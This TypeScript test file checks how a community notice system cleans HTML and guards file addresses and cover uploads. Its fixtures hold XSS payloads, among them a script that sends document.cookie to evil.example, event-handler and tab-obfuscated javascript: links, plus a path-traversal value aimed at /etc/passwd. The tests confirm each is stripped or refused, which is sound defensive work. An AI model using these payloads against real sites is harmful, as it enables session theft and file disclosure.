/*
 * Checks notices at two levels. The first two suites call the cleaning functions directly with
 * literal HTML and compare exact strings. The third drives a gateway through the console's
 * operations as a manager, then looks at the result from the outside: the residents' list, the
 * file addresses and the uploads folder. Its cases sign in for themselves and mostly create the
 * notices they change, but the picture and cover cases rely on shipped demo content.
 */
import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import {
  DEMO_STAFF,
  data,
  OFFICE_ORIGIN,
  officeCall,
  officeData,
  PUBLIC_URL,
  staffSignIn,
  useGateway,
} from '../../test/helpers.ts';
import { cleanNotice, cleanNoticeHtml } from './clean.ts';

/**
 * One hostile or restyling construct after another, joined without separators so that the cleaned
 * result can be compared as one exact string. In the second link, &#x09; is an encoded tab: the
 * HTML parser decodes it and URL parsers skip tabs, so a plain text search for the scheme would
 * miss it.
 */
const HOSTILE = [
  '<h2 style="color:red" onclick="steal()">停水通知</h2>',
  '<p>请<b>提前</b>储水<script>fetch("https://evil.example/?c="+document.cookie)</script>。</p>',
  '<img src="x" onerror="alert(1)"><img src="https://evil.example/track.png"><img src="data:image/png;base64,AAAA">',
  `<img src="${PUBLIC_URL}/files/uploads/0123abcd.png" alt="阀门" onload="x()">`,
  '<a href="javascript:alert(1)">点我</a> <a href="java&#x09;script:alert(2)">再点</a>',
  '<a href="https://example.org/a?b=1" target="_blank" rel="opener">详情</a>',
  '<iframe src="https://evil.example"></iframe><svg onload="alert(3)"><circle/></svg>',
  '<style>body{display:none}</style><form action="https://evil.example"><input name="p"></form>',
  '<div class="x"><span>保留的文字</span></div><!-- 注释 -->',
].join('');

describe('the notice text cleaning', () => {
  it('keeps what the app draws and nothing that runs, tracks or restyles', () => {
    // Script, style, iframe, svg and comment leave no trace, while the div and span only lose
    // their tags and keep their text. The two refused links stay as bare a elements, since the
    // exclusive filter removes pictures only.
    expect(cleanNoticeHtml(HOSTILE, PUBLIC_URL)).toBe(
      [
        '<h2>停水通知</h2>',
        '<p>请<b>提前</b>储水。</p>',
        `<img src="${PUBLIC_URL}/files/uploads/0123abcd.png" alt="阀门" />`,
        '<a>点我</a> <a>再点</a>',
        '<a href="https://example.org/a?b=1">详情</a>',
        '保留的文字',
      ].join(''),
    );
  });
});

// The rule here has neither base nor isPresent, so no file needs to exist and only the address
// decides. That is why 'uploads/a.png' goes: there is no folder to read it against.
// '/files/../office/logo.png' starts like a file address but resolves to /office/logo.png, outside
// /files/. '//img.example.com/a.png' goes although its host is allowed, because a leading slash is
// accepted only as '/files/'.
describe('pictures of a notice', () => {
  const HOST = 'https://img.example.com';
  it.each([
    [`${PUBLIC_URL}/files/uploads/a.png`, `${PUBLIC_URL}/files/uploads/a.png`],
    ['/files/uploads/a.png', `${PUBLIC_URL}/files/uploads/a.png`],
    ['x', undefined],
    ['uploads/a.png', undefined],
    [`${PUBLIC_URL}/office/logo.png`, undefined],
    [`${PUBLIC_URL}/files/../office/logo.png`, undefined],
    [`${HOST}/a.png`, `${HOST}/a.png`],
    ['https://other.example/a.png', undefined],
    ['//img.example.com/a.png', undefined],
    ['data:image/png;base64,AAAA', undefined],
  ])('%s stays as %s', (src, kept) => {
    const { html, droppedPictures } = cleanNotice(`<p>文字</p><img src="${src}">`, PUBLIC_URL, {
      pictureHosts: [HOST],
    });
    expect(html).toBe(kept === undefined ? '<p>文字</p>' : `<p>文字</p><img src="${kept}" />`);
    // The list holds addresses as the writer typed them, not as resolved, so the writer can
    // recognise them.
    expect(droppedPictures).toEqual(kept === undefined ? [src] : []);
  });
});

describe('notices from the console to the residents', () => {
  const gw = useGateway({}, { signIn: ['zhang'] });

  it('a draft is readable at no address; published it shows in the residents’ list on every instance; withdrawn it goes', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    // Residents' reads go through this second instance while the manager writes through the first,
    // so a list kept only in one instance's memory would fail the test.
    const other = await gw.another();
    const listed = async () =>
      (
        await data<{ list: { title: string; contentUrl: string }[] }>(
          other,
          'publishNotify.list',
          { projId: gw.ids.c1, hideUnPublish: true, page: 0, size: 50 },
          gw.cookies.zhang,
        )
      ).list;
    const saved = await officeData<{ id: number; contentUrl: string }>(
      gw.app,
      'notice.save',
      {
        projId: gw.ids.c1,
        title: '电梯维保通知',
        coverPath: '',
        html: '<p>周三<script>x()</script>维保</p>',
      },
      manager,
    );
    // A draft's record carries an empty address whatever the row holds.
    expect(saved.contentUrl).toBe('');
    expect((await listed()).map((n) => n.title)).not.toContain('电梯维保通知');
    const uploads = path.join(gw.dataDir, 'uploads');
    // The uploads folder may not exist before something is stored, which counts as no texts.
    const texts = () =>
      fs.existsSync(uploads) ? fs.readdirSync(uploads).filter((f) => f.endsWith('.html')) : [];
    expect(texts()).toEqual([]);

    await officeData(gw.app, 'notice.publish', { id: saved.id }, manager);
    const published = (await listed()).find((n) => n.title === '电梯维保通知');
    expect(published).toBeDefined();
    // Only the path is used, since inject calls the app directly without a network host. Had the
    // notice been missing, the empty string would make the URL constructor throw.
    const url = new URL(published?.contentUrl ?? '');
    const text = await gw.app.inject({ method: 'GET', url: url.pathname });
    expect(text.statusCode).toBe(200);
    expect(text.headers['content-type']).toMatch(/^text\/html/);
    // The script went together with its content when the draft was saved, so the words on both
    // sides of it join up.
    expect(text.body).toBe('<p>周三维保</p>');

    await officeData(gw.app, 'notice.unpublish', { id: saved.id }, manager);
    expect((await listed()).map((n) => n.title)).not.toContain('电梯维保通知');
    expect((await gw.app.inject({ method: 'GET', url: url.pathname })).statusCode).toBe(404);
    expect(texts()).toEqual([]);
    const detail = await officeData<{ html: string; isPublished: number }>(
      gw.app,
      'notice.detail',
      { id: saved.id },
      manager,
    );
    // Withdrawing removes the file but the text survives in the row, so the manager can go on
    // editing it.
    expect(detail).toMatchObject({ html: '<p>周三维保</p>', isPublished: 0 });
  });

  it('saving keeps the pictures that are on the file host, a shipped text’s own ones included, and drops the rest', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    // Found by its address because this case needs a notice whose text is shipped content and not
    // an upload.
    const water = await gw.app.services.db
      .selectFrom('notices')
      .select(['id', 'projId', 'title', 'coverUrl'])
      .where('contentUrl', 'like', '%/water.html')
      .executeTakeFirstOrThrow();
    const { html } = await officeData<{ html: string }>(gw.app, 'notice.detail', { id: water.id }, manager);
    // The shipped text names its pictures relative to its own folder, and the detail returns it
    // unchanged. This makes sure the save below really has a relative address to resolve.
    expect(html).toContain('src="pictures/water-valve.png"');
    const saved = await officeData<{ droppedPictures: string[] }>(
      gw.app,
      'notice.save',
      {
        id: water.id,
        projId: water.projId,
        title: water.title,
        coverPath: water.coverUrl,
        html: `${html}<img src="/files/uploads/0000aaaa.png"><img src="/files/notices/covers/water.png">`,
      },
      manager,
    );
    // Both added pictures have acceptable addresses, but no file is stored under the first. Only
    // the check on the file host tells them apart.
    expect(saved.droppedPictures).toEqual(['/files/uploads/0000aaaa.png']);
    const after = await officeData<{ html: string }>(gw.app, 'notice.detail', { id: water.id }, manager);
    // The relative address was made absolute on saving, so it no longer depends on the folder the
    // text is stored in.
    expect(after.html).toContain(`src="${PUBLIC_URL}/files/notices/pictures/water-valve.png"`);
    expect(after.html).toContain(`src="${PUBLIC_URL}/files/notices/covers/water.png"`);
  });

  it('lists notices sorted on the server by title, publish time and creation', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    type Row = { title: string; isPublished: number; publishedAt: number; createdAt: number };
    const sorted = async (field: string, order: string) =>
      (
        await officeData<{ list: Row[] }>(
          gw.app,
          'notice.list',
          { projId: gw.ids.c1, sort: { field, order }, size: 100 },
          manager,
        )
      ).list;
    const titles = (await sorted('title', 'asc')).map((n) => n.title);
    // With a single distinct title the order check below would pass whatever the server did.
    expect(new Set(titles).size).toBeGreaterThan(1);
    // The default sort compares UTF-16 code units, so the server must order titles that way and
    // not by the rules of a language.
    expect(titles).toEqual([...titles].sort());
    const created = (await sorted('createdAt', 'asc')).map((n) => n.createdAt);
    expect(created).toEqual([...created].sort((a, b) => a - b));
    const published = await sorted('publishedAt', 'desc');
    // Descending by publish time, drafts are expected after the published rows. Without any draft
    // the index is -1, and slicing up to undefined then takes the whole list.
    const firstDraft = published.findIndex((n) => !n.isPublished);
    const times = published.slice(0, firstDraft === -1 ? undefined : firstDraft).map((n) => n.publishedAt);
    expect(times.length).toBeGreaterThan(0);
    expect(times).toEqual([...times].sort((a, b) => b - a));
    if (firstDraft !== -1) expect(published.slice(firstDraft).every((n) => !n.isPublished)).toBe(true);
  });

  it('editing a published notice shows the new text at once and the audit keeps both', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    const notice = await officeData<{ id: number }>(
      gw.app,
      'notice.save',
      {
        projId: gw.ids.c1,
        title: '停车须知',
        coverPath: '/files/notices/covers/parking.png',
        html: '<p>旧</p>',
      },
      manager,
    );
    const first = await officeData<{ contentUrl: string }>(
      gw.app,
      'notice.publish',
      { id: notice.id },
      manager,
    );
    const second = await officeData<{ contentUrl: string; droppedPictures: string[] }>(
      gw.app,
      'notice.save',
      {
        id: notice.id,
        projId: gw.ids.c1,
        title: '停车须知',
        coverPath: '/files/notices/covers/parking.png',
        html: '<p>新</p><img src="x">',
      },
      manager,
    );
    // The picture without a usable address is reported to the writer and does not stop the save.
    expect(second.droppedPictures).toEqual(['x']);
    // A published text is never rewritten in place: the edit gets a new address, and the old one
    // must stop answering.
    expect(second.contentUrl).not.toBe(first.contentUrl);
    expect((await gw.app.inject({ method: 'GET', url: new URL(second.contentUrl).pathname })).body).toBe(
      '<p>新</p>',
    );
    expect((await gw.app.inject({ method: 'GET', url: new URL(first.contentUrl).pathname })).statusCode).toBe(
      404,
    );
  });

  // The blank title and the bad covers pass the schema and are refused by the handler. The title
  // of 51 characters fails the schema's limit of 50 first, hence the differently worded message.
  it.each([
    [{ title: ' ', coverPath: '', html: '<p>x</p>' }, '请填写公告标题'],
    [{ title: 't', coverPath: 'https://evil.example/a.png', html: '<p>x</p>' }, '封面须为上传的图片'],
    [{ title: 't', coverPath: '/files/uploads/../../etc/passwd', html: '<p>x</p>' }, '封面须为上传的图片'],
    [{ title: 'x'.repeat(51), coverPath: '', html: '' }, '参数 title 的长度不符合要求'],
  ])('notice.save %j answers "%s"', async (fields, message) => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    const { envelope } = await officeCall(gw.app, 'notice.save', { projId: gw.ids.c1, ...fields }, manager);
    expect(envelope.err.errMsg).toBe(message);
  });

  // The script is all there is, so cleaning leaves an empty string. Saving accepts that as a
  // draft; only publishing refuses it.
  it('refuses to publish an empty text', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    const draft = await officeData<{ id: number }>(
      gw.app,
      'notice.save',
      { projId: gw.ids.c1, title: '空', coverPath: '', html: '<script>only()</script>' },
      manager,
    );
    const { envelope } = await officeCall(gw.app, 'notice.publish', { id: draft.id }, manager);
    expect(envelope.err.errMsg).toBe('公告内容为空，不能发布');
  });

  it('takes a picture as the cover and refuses anything else', async () => {
    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
    // Builds the multipart body by hand and declares image/png whatever the bytes are, so a
    // refusal can only come from looking at the content.
    const upload = (bytes: Buffer, name: string) => {
      const boundary = 'kestrelboundary';
      const body = Buffer.concat([
        Buffer.from(
          `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${name}"\r\nContent-Type: image/png\r\n\r\n`,
        ),
        bytes,
        Buffer.from(`\r\n--${boundary}--\r\n`),
      ]);
      return gw.app.inject({
        method: 'POST',
        url: '/office/v1/notice/uploadCover',
        payload: body,
        headers: {
          origin: OFFICE_ORIGIN,
          cookie: manager,
          'content-type': `multipart/form-data; boundary=${boundary}`,
        },
      });
    };
    const png = fs.readFileSync(
      path.join(gw.app.services.settings.contentDir, 'notices', 'covers', 'parking.png'),
    );
    const ok = (await upload(png, 'a.png')).json();
    // The stored name is hexadecimal and owes nothing to the uploaded 'a.png'.
    expect(ok.data.coverPath).toMatch(/^\/files\/uploads\/[a-f0-9]+\.png$/);
    // Name and declared type are the same as in the accepted upload; only the bytes differ.
    const refused = (await upload(Buffer.from('<html><script>x()</script></html>'), 'a.png')).json();
    expect(refused.err).toEqual({ errCode: 1050, errMsg: '封面仅支持图片' });
  });
});
